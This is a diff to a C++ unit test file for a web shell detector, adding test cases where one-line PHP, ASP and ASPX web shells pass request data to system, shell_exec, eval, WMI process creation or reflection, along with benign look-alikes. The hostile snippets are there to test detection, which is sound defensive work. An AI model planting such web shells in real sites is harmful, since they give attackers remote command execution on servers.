@@ -46,6 +46,7 @@ TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
         {"php", "<?php $c = $_POST['x']; system($c); ?>", "php.request-to-exec"},
         {"php", "<?php $a = array('k' => $_GET['c']); $b = $a; passthru(\"ls \" . $b['k']);", "php.request-to-exec"},
         {"php", "<?php $s = trim(stripslashes($_REQUEST['c'])); echo `$s`;", "php.request-to-exec"},
+        {"php", "<?php echo shell_exec(escapeshellcmd($_REQUEST['c']));", "php.request-to-exec"},
         {"php", "<?php function run($x) { return shell_exec($x); } echo run($_COOKIE['c']);", "php.request-to-exec"},
         {"php", "<?php echo run($_COOKIE['c']); function run($x) { return shell_exec($x); }", "php.request-to-exec"},
         {"php", "<?php function run($x) { echo shell_exec($x); } function off($x) { echo 'no'; }\n"
@@ -163,6 +164,20 @@ TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
         {"php", "<?php parse_str($_SERVER['QUERY_STRING'], $q); system($q['c']);", "php.request-to-exec"},
         {"php", "<?php preg_match('/^(.*)$/', $_POST['c'], $m); eval($m[1]);", "php.request-to-eval"},
         {"php", "<?php preg_match('/^(\\d+)$/', $tpl, $m, 0, $_GET['at']); parse_str('a=1', $o); eval($o['a'] . $m[1] . ';');", ""},
+        // A process started by reflection, or by WMI's Win32_Process.Create.
+        {"aspx", "<%@ Page Language=\"C#\" %><% Type.GetType(\"System.Diagnostics.Process\").GetMethod(\"Start\",\n"
+                 "new Type[] { typeof(string), typeof(string) }).Invoke(null, new object[] { \"cmd\", \"/c \" + Request[\"c\"] }); %>",
+         "aspx.request-to-process"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var mc = new ManagementClass(\"Win32_Process\");\n"
+                 "mc.InvokeMethod(\"Create\", new object[] { Request[\"c\"] }); %>", "aspx.request-to-process"},
+        {"asp", "<% Set p = GetObject(\"winmgmts:\\\\.\\root\\cimv2\").Get(\"Win32_Process\")\np.Create Request(\"c\"), Null, Null, pid %>",
+         "asp.request-to-shell"},
+        {"php", "<?php $w = new COM('winmgmts:'); $p = $w->Get('Win32_Process'); $p->Create($_GET['c'], null, null, $id);",
+         "php.request-to-exec"},
+        {"aspx", "<%@ Page Language=\"C#\" %><% var q = new ManagementClass(\"Win32_Service\"); q.InvokeMethod(\"StopService\", null);\n"
+                 "var m = Type.GetType(\"System.Text.StringBuilder\").GetMethod(\"Append\", new[] { typeof(string) });\n"
+                 "m.Invoke(sb, new object[] { Request[\"q\"] }); %>", ""},
+        {"asp", "<% Set s = GetObject(\"winmgmts:\").Get(\"Win32_Process\")\nFor Each p In s.Instances_: Response.Write p.Name: Next %>", ""},
         {"aspx", "<%@ Page Language=\"C#\" %><% var t = Type.GetTypeFromProgID(\"WScript.Shell\");\n"
                  "dynamic s = Activator.CreateInstance(t); s.Run(\"cmd /c \" + Request[\"c\"]); %>", "aspx.request-to-process"},
     });
@@ -377,6 +392,23 @@ TEST(ShellDetector, SocketsWithAShell) {
         {"php", "<?php $s = fsockopen($_POST['ip'], 21); while (!feof($s)) { $l = fgets($s, 8192); fputs($s, `$l`); }",
          "php.socket-shell"},
         {"php", "<?php $t = file_get_contents('http://example.com/task.txt'); echo `{$t}`;", "php.remote-code"},
+        // Names kept in class constants and properties, chosen by a ternary, appended to a list, given as a
+        // parameter's default or imported under another name.
+        {"php", "<?php const F = 'assert'; $f = F; $f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php class K { const F = 'system'; } $f = K::F; $f($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php class K { const F = 'assert'; function run() { call_user_func(self::F, $_POST['x']); } }",
+         "php.callback-sink"},
+        {"php", "<?php class K { public $f = 'assert'; function go($x) { $g = $this->f; $g($x); } }", "php.runtime-sink-name"},
+        {"php", "<?php $f = PHP_VERSION > 5 ? 'assert' : 'trim'; $f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = array(); $a[] = 'system'; $a[0]($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php function x($f = 'assert') { $f($_POST['x']); } x();", "php.runtime-sink-name"},
+        {"php", "<?php namespace A; use function system as run; run($_GET['c']);", "php.request-to-exec"},
+        {"php", "<?php class T { const SEP = '/'; public $fn = 'trim'; public $cb = 'ucfirst';\n"
+                "  function f($s, $g = 'strtolower') { $h = $this->fn; $g($h($s)); return call_user_func(self::SEP, $s); } }\n"
+                "$m = $on ? 'html' : 'text'; $m($_GET['q']); $l = []; $l[] = 'md5'; $l[0]($_GET['q']);\n"
+                "use function strlen as len; echo len($_GET['q']);", ""},
+        {"php", "<?php class E { var $var = ''; function __destruct() { eval($this->var); } } unserialize($_GET['s']);",
+         "php.request-to-eval"},
         {"php", "<?php include('http://example.com/x.txt');", "php.remote-code"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
@@ -392,6 +424,7 @@ TEST(ShellDetector, LookAlikesStayClean) {
                  "</ItemTemplate></asp:Repeater>", ""},
         {"php", "<?php exec('git rev-parse HEAD', $out); system('clear');", ""},
         {"php", "<?php $x = escapeshellarg($_GET['f']); exec('convert ' . $x . ' out.png');", ""},
+        {"php", "<?php $r = escapeshellcmd('/usr/sbin/sendmail -t'); exec($r . ' -f' . escapeshellarg($_POST['from']));", ""},
         {"php", "<?php $file = $this->cacheDir . '/tpl_' . md5($name) . '.php';\n"
                 "if (is_file($file)) { $code = file_get_contents($file); eval('?>' . $code); }", ""},
         {"php", "<?php $db = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
